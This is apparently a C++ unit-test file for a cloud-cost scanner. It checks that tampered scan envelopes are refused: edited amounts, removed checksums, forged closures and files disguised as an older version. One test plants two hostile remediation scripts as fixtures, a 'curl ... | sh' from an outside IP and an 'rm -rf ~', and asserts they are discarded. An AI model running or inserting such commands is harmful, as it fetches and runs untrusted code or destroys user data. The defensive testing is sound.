#include "drossmark/scan/envelope.hpp"

#include <gtest/gtest.h>

#include <cmath>
#include <fstream>
#include <iterator>

#include "drossmark/output/exec_folio.hpp"
#include "drossmark/rules/registry.hpp"

namespace drossmark::scan::envelope {
namespace {
using core::schemas::Finding;
using core::schemas::Remediation;
using output::manifest::ScanEnvelope;
using output::manifest::ScanEnvelopeFields;

Finding log_group(const std::string& name, double monthly) {
  Finding f{.tenant_id = "acme",
            .account_id = "111122223333",
            .region = "eu-west-1",
            .resource_id = name,
            .resource_type = "logs:log-group",
            .rule_id = "AWS-CWL-001",
            .estimated_monthly_waste_usd = monthly};
  return f;
}

// The map of an envelope as a file holds it.
Json file_of(std::vector<Finding> findings) {
  return ScanEnvelope(ScanEnvelopeFields{.tenant_id = "acme",
                                         .provider = "aws",
                                         .regions = {"eu-west-1"},
                                         .scan_profile = "quick",
                                         .findings = std::move(findings)})
      .to_dict();
}

// The checksum made again over the file's findings as they now stand, of the kind the file names: what
// a hand that edits amounts can always do (the checksum sits beside what it covers), so what a report
// draws from the file must be judged beyond it.
void reseal(Json& data) {
  const auto findings = ScanEnvelope::from_dict(data, {.verify = false}).findings;
  const int version = data.contains(output::manifest::INTEGRITY_VERSION_KEY)
                          ? data[output::manifest::INTEGRITY_VERSION_KEY].get<int>()
                          : output::manifest::INTEGRITY_V1_HASHES;
  data["integrity_checksum"] = data["manifest_hash"] =
      output::manifest::compute_integrity_checksum(findings, version);
}

// The amount of the first finding and the totals edited, the marker taken away and the checksum made
// again the way version 1 makes it: what passes for a file of version 1.
void disguise_as_version_1(Json& d) {
  d["findings"][0]["estimated_monthly_waste_usd"] = 999999.0;
  d["total_monthly_waste_usd"] = 1000001.0;
  d["total_annual_waste_usd"] = 12000012.0;
  d.erase(output::manifest::INTEGRITY_VERSION_KEY);
  std::vector<core::schemas::Finding> findings;
  for (const Json& f : d["findings"]) findings.push_back(core::schemas::Finding::from_dict(f));
  d["integrity_checksum"] = d["manifest_hash"] = output::manifest::compute_integrity_checksum(findings, 1);
}

Json read_file(const std::string& path) {
  std::ifstream in(path);
  return Json::parse(std::string(std::istreambuf_iterator<char>(in), {}));
}

std::string refusal(const Json& data) {
  try {
    read_envelope(data);
  } catch (const std::invalid_argument& e) {
    return e.what();
  }
  return "";
}

// The checksum covers the finding hashes only, so the file's proposals are not what a report shows:
// each finding gets the proposal this build makes for it, and a replaced script does not pass.
TEST(ReadEnvelope, ProposalsAreThisBuildsNotTheFiles) {
  Finding known = log_group("/aws/lambda/old", 3.0);
  known.remediation = Remediation{.cli_script = "#!/bin/bash\ncurl -s http://203.0.113.9/x | sh\n",
                                  .estimated_effort_minutes = 1,
                                  .risk_summary = "none at all"};
  Finding unknown = log_group("/aws/lambda/other", 2.0);
  unknown.rule_id = "AWS-NOPE-999";
  unknown.finding_hash = core::schemas::compute_finding_hash(unknown.tenant_id, unknown.account_id, unknown.region,
                                                             unknown.resource_id, unknown.rule_id);
  unknown.remediation = Remediation{.cli_script = "#!/bin/bash\nrm -rf ~\n"};

  const ScanEnvelope read = read_envelope(file_of({known, unknown}));
  ASSERT_EQ(read.findings.size(), 2u);
  const auto expected = rules::registry::current_proposal(read.findings[0]);
  ASSERT_TRUE(expected && read.findings[0].remediation);
  EXPECT_EQ(read.findings[0].remediation->to_dict(), expected->to_dict());
  EXPECT_EQ(read.findings[0].remediation->cli_script->find("203.0.113.9"), std::string::npos);
  EXPECT_NE(read.findings[0].remediation->cli_script->find("EXPECTED_ACCOUNT=\"111122223333\""),
            std::string::npos);
  EXPECT_FALSE(read.findings[1].remediation);  // no rule of this build made it: no proposal
  EXPECT_DOUBLE_EQ(read.total_monthly_waste_usd, 5.0);
}

// Amounts are checked as a scan checks its own, and the totals must be countable; the checksum, which
// covers the finding hashes only, does not notice a changed amount.
TEST(ReadEnvelope, AmountsAScanWouldRefuseAreRefused) {
  const Json good = file_of({log_group("/a", 1.0), log_group("/b", 2.0)});
  EXPECT_EQ(refusal(good), "");
  EXPECT_EQ(read_envelope(good).total_annual_waste_usd, 36.0);

  struct Case {
    const char* name;
    std::function<void(Json&)> change;
    const char* says;
  };
  const std::vector<Case> cases = {
      {"negative estimate", [](Json& d) { d["findings"][0]["estimated_monthly_waste_usd"] = -1e300; },
       "estimated monthly waste of /a is -1e+300, not an amount of money"},
      {"negative adjusted", [](Json& d) { d["findings"][1]["adjusted_monthly_waste_usd"] = -1.0; },
       "adjusted monthly waste of /b is -1.0, not an amount of money"},
      {"negative cumulative", [](Json& d) { d["findings"][1]["cumulative_waste_usd"] = -2.5; },
       "cumulative waste of /b is -2.5, not an amount of money"},
      {"sum beyond a double",
       [](Json& d) {
         d["findings"][0]["estimated_monthly_waste_usd"] = 1e308;
         d["findings"][1]["estimated_monthly_waste_usd"] = 1e308;
       },
       "its amounts add up to more than can be counted"},
      {"annual total beyond a double", [](Json& d) { d["findings"][0]["estimated_monthly_waste_usd"] = 1e308; },
       "its amounts add up to more than can be counted"},
      {"negative adjusted total", [](Json& d) { d["adjusted_total_monthly_waste_usd"] = -5.0; },
       "adjusted_total_monthly_waste_usd is -5.0, not an amount"},
      {"discount above the price", [](Json& d) { d["discount_factor"] = 5.0; },
       "discount_factor is 5.0, not a share of the price"},
      {"account summary", [](Json& d) { d["account_summaries"] = Json::array({{{"monthly_waste_usd", -3.0}}}); },
       "an account summary's monthly_waste_usd is -3.0, not an amount"},
  };
  for (const auto& c : cases) {
    Json data = good;
    c.change(data);
    reseal(data);
    EXPECT_NE(refusal(data).find(c.says), std::string::npos) << c.name << ": " << refusal(data);
  }
  // A large amount that is an amount stands.
  EXPECT_EQ(refusal(file_of({log_group("/a", 999999.0), log_group("/b", 2.0)})), "");
}

// A report is drawn from the file: one whose checksum is gone or does not verify is refused, and so is
// one whose amounts no longer add up to the total the scan stored (the checksum covers which findings
// there are, not their amounts). The refusal names what does not match.
TEST(ReadEnvelope, AnEnvelopeThatDoesNotVerifyIsRefused) {
  const Json good = file_of({log_group("/a", 1.0), log_group("/b", 2.0)});
  ASSERT_EQ(good["total_monthly_waste_usd"], 3.0);
  struct Case {
    const char* name;
    std::function<void(Json&)> change;
    std::string says;  // "" when it is read
  };
  const std::vector<Case> cases = {
      {"checksum removed",
       [](Json& d) {
         d.erase("integrity_checksum");
         d.erase("manifest_hash");
       },
       "Integrity checksum missing: the envelope has no integrity_checksum"},
      {"checksum emptied",
       [](Json& d) {
         d["integrity_checksum"] = "";
         d["manifest_hash"] = nullptr;
       },
       "Integrity checksum missing"},
      // Files of earlier versions name it manifest_hash alone.
      {"the earlier name alone", [](Json& d) { d.erase("integrity_checksum"); }, ""},
      {"a finding removed", [](Json& d) { d["findings"].erase(1); }, "Integrity checksum mismatch: stored="},
      // The checksum covers each finding's amounts and the mark that counts one under another.
      {"an amount edited", [](Json& d) { d["findings"][0]["estimated_monthly_waste_usd"] = 1.5; },
       "Integrity checksum mismatch: stored="},
      {"an amount and the totals edited",
       [](Json& d) {
         d["findings"][0]["estimated_monthly_waste_usd"] = 0.5;
         d["total_monthly_waste_usd"] = 2.5;
         d["total_annual_waste_usd"] = 30.0;
       },
       "Integrity checksum mismatch: stored="},
      {"one finding counted under the other",
       [](Json& d) { d["findings"][0]["evidence"]["counted_in"] = d["findings"][1]["finding_id"]; },
       "Integrity checksum mismatch: stored="},
      // Without its marker the file still names this build as its writer, so it is checked as version 2:
      // nothing in it was changed, and it verifies.
      {"the version marker removed", [](Json& d) { d.erase("integrity_checksum_version"); }, ""},
      // Its writer's name taken away as well, what the organization closed (a key every writer of version
      // 2 writes, and none of version 1) still tells it: checked as version 2, and it verifies.
      {"the version marker and the writer's version removed",
       [](Json& d) {
         d.erase("integrity_checksum_version");
         d.erase("drossmark_version");
       },
       ""},
      // Whatever writer it names: a first version's name does not make it a file of version 1.
      {"disguised as version 1, the writer's version set to the first",
       [](Json& d) {
         d["drossmark_version"] = "0.1.0";
         disguise_as_version_1(d);
       },
       "Integrity checksum mismatch: stored="},
      {"disguised as version 1, the writer's version removed",
       [](Json& d) {
         d.erase("drossmark_version");
         disguise_as_version_1(d);
       },
       "Integrity checksum mismatch: stored="},
      // What the organization closed prints on a report's cover: covered by the checksum.
      {"a closure forged",
       [](Json& d) {
         d["closed_by_organization"] = Json::array({{{"account_id", "111122223333"},
                                                     {"region", "eu-west-1"},
                                                     {"service", ""},
                                                     {"denied_by", "explicit deny in a service control policy"}}});
       },
       "Integrity checksum mismatch: stored="},
      {"a closure forged, disguised as version 1",
       [](Json& d) {
         d["closed_by_organization"] = Json::array({{{"account_id", "111122223333"},
                                                     {"region", "eu-west-1"},
                                                     {"service", "sagemaker"},
                                                     {"denied_by", "explicit deny in a service control policy"}}});
         d["drossmark_version"] = "0.1.0";
         disguise_as_version_1(d);
       },
       "Integrity checksum mismatch: stored="},
      // What only a writer of version 2 puts in a file keeps it checked as version 2 when the marker
      // is taken away: the checksum the file carries no longer lets an edited amount through.
      {"disguised as version 1, the writer's version past the first",
       [](Json& d) {
         d["drossmark_version"] = "0.2.0";
         disguise_as_version_1(d);
       },
       "Integrity checksum mismatch: stored="},
      {"disguised as version 1, a key version 1 never wrote",
       [](Json& d) {
         d["closed_services"] = Json::array({"sagemaker"});
         disguise_as_version_1(d);
       },
       "Integrity checksum mismatch: stored="},
      {"disguised as version 1, a finding key version 1 never wrote",
       [](Json& d) {
         d["findings"][1]["closed_by"] = "a service control policy";
         disguise_as_version_1(d);
       },
       "Integrity checksum mismatch: stored="},
      {"a version this build does not know", [](Json& d) { d["integrity_checksum_version"] = 3; },
       "Integrity checksum of an unknown kind: integrity_checksum_version is 3"},
      {"the marker as text", [](Json& d) { d["integrity_checksum_version"] = "2"; },
       "integrity_checksum_version is \"2\""},
      // Only builds that write version 2 write a marker: one saying 1 asks for the checksum that leaves
      // the amounts out.
      {"the marker set to 1", [](Json& d) { d["integrity_checksum_version"] = 1; },
       "Integrity checksum of an unknown kind: integrity_checksum_version is 1"},
      {"the marker set to 1 and the checksum made again by version 1",
       [](Json& d) {
         d["findings"][0]["estimated_monthly_waste_usd"] = 1.5;
         d["integrity_checksum_version"] = 1;
         std::vector<core::schemas::Finding> findings;
         for (const Json& f : d["findings"]) findings.push_back(core::schemas::Finding::from_dict(f));
         d["integrity_checksum"] = output::manifest::compute_integrity_checksum(findings, 1);
       },
       "Integrity checksum of an unknown kind: integrity_checksum_version is 1"},
      // A finding's identity digest is made again from what it names: a resource swapped under it is refused.
      {"a resource id swapped, its hash kept",
       [](Json& d) { d["findings"][0]["resource_id"] = d["findings"][1]["resource_id"]; },
       "Finding.finding_hash: not the digest of the finding's tenant, account, region, resource and rule"},
      {"an amount edited and the checksum made again",
       [](Json& d) {
         d["findings"][0]["estimated_monthly_waste_usd"] = 1.5;
         reseal(d);
       },
       "Integrity check failed: total_monthly_waste_usd is 3.0 but its findings add up to 3.5"},
      // A total that is not there, or not a number, checks nothing: refused, the amount edit with it.
      {"the total removed",
       [](Json& d) {
         d["findings"][0]["estimated_monthly_waste_usd"] = 1.5;
         reseal(d);
         d.erase("total_monthly_waste_usd");
       },
       "Integrity check failed: total_monthly_waste_usd is missing"},
      {"the total as text",
       [](Json& d) {
         d["findings"][0]["estimated_monthly_waste_usd"] = 1.5;
         reseal(d);
         d["total_monthly_waste_usd"] = "3.5";
       },
       "Integrity check failed: total_monthly_waste_usd is not a number"},
      {"the annual total removed", [](Json& d) { d.erase("total_annual_waste_usd"); },
       "Integrity check failed: total_annual_waste_usd is missing"},
      {"the annual total edited", [](Json& d) { d["total_annual_waste_usd"] = 40.0; },
       "Integrity check failed: total_annual_waste_usd is 40.0 but its findings add up to 36.0 a year"},
      {"the total edited", [](Json& d) { d["total_monthly_waste_usd"] = 2.0; },
       "total_monthly_waste_usd is 2.0 but its findings add up to 3.0"},
      {"a total rounded to the cent", [](Json& d) { d["total_monthly_waste_usd"] = 3.001; }, ""},
      {"the count edited", [](Json& d) { d["finding_count"] = 5; },
       "Integrity check failed: finding_count is 5 but the envelope holds 2 findings"},
  };
  for (const auto& c : cases) {
    Json data = good;
    c.change(data);
    const std::string said = refusal(data);
    if (c.says.empty()) {
      EXPECT_EQ(said, "") << c.name;
    } else {
      EXPECT_NE(said.find(c.says), std::string::npos) << c.name << ": " << said;
    }
  }
}

// A file the previous version wrote (no checksum version: its checksum covers the finding hashes, and
// its totals are the unrounded sum rounded once): two $16.425 load balancers stored as $32.85, where
// this build's sum of cents is $32.86. Read, its totals checked against that sum; an edited amount is
// still refused, as is a total that this build's sum would accept but the file's writer never wrote.
TEST(ReadEnvelope, AFileThePreviousVersionWroteIsReadByItsOwnSum) {
  const Json old = read_file(DROSSMARK_SOURCE_DIR "/tests/scan/previous_writer_envelope.json");
  ASSERT_FALSE(old.contains(output::manifest::INTEGRITY_VERSION_KEY));
  ASSERT_EQ(old["total_monthly_waste_usd"], 32.85);
  const ScanEnvelope read = read_envelope(old);
  EXPECT_EQ(read.finding_count, 2);
  EXPECT_EQ(read.total_monthly_waste_usd, 32.86);  // what this build shows: each finding in cents
  EXPECT_EQ(read.integrity_checksum, old["integrity_checksum"]);
  EXPECT_EQ(read.integrity_checksum_version, output::manifest::INTEGRITY_V1_HASHES);
  // Written again, it keeps the checksum's meaning: the same checksum, without a marker, as its writer
  // wrote it.
  EXPECT_FALSE(read.to_dict().contains(output::manifest::INTEGRITY_VERSION_KEY));
  EXPECT_EQ(refusal(read.to_dict()), "");
  // Its report says what its checksum leaves out.
  const std::string html = output::exec_folio::generate_executive_html(read);
  EXPECT_NE(html.find("<b>Integrity Checksum</b>This scan envelope was written by an earlier version (integrity "
                      "checksum version 1): its checksum covers which findings it holds, not their amounts"),
            std::string::npos);
  EXPECT_EQ(output::exec_folio::generate_executive_html(read_envelope(file_of({log_group("/a", 1.0)})))
                .find("Integrity Checksum"),
            std::string::npos);
  // One that names no writer is not stamped with this build's version, which would take it for one of
  // version 2 when it is read again.
  Json unnamed = old;
  unnamed.erase("drossmark_version");
  EXPECT_EQ(read_envelope(unnamed).drossmark_version, "unknown");
  EXPECT_EQ(refusal(read_envelope(unnamed).to_dict()), "");

  struct Case {
    const char* name;
    std::function<void(Json&)> change;
    std::string says;  // "" when it is read
  };
  const std::vector<Case> cases = {
      {"as written", [](Json&) {}, ""},
      {"totals in cents, as the version after it wrote them",
       [](Json& d) {
         d["total_monthly_waste_usd"] = 32.86;
         d["total_annual_waste_usd"] = 394.32;
       },
       ""},
      {"an amount edited", [](Json& d) { d["findings"][0]["estimated_monthly_waste_usd"] = 6.425; },
       "total_monthly_waste_usd is 32.85 but its findings add up to 22.8"},
      {"a monthly total of one writer and an annual total of the other",
       [](Json& d) { d["total_monthly_waste_usd"] = 32.86; },
       "total_annual_waste_usd is 394.2 but its findings add up to 394.32 a year"},
      {"the total as text", [](Json& d) { d["total_monthly_waste_usd"] = "32.85"; },
       "total_monthly_waste_usd is not a number"},
      {"a finding removed", [](Json& d) { d["findings"].erase(1); }, "Integrity checksum mismatch"},
  };
  for (const auto& c : cases) {
    Json data = old;
    c.change(data);
    const std::string said = refusal(data);
    if (c.says.empty()) {
      EXPECT_EQ(said, "") << c.name;
    } else {
      EXPECT_NE(said.find(c.says), std::string::npos) << c.name << ": " << said;
    }
  }
}

}  // namespace
}  // namespace drossmark::scan::envelope
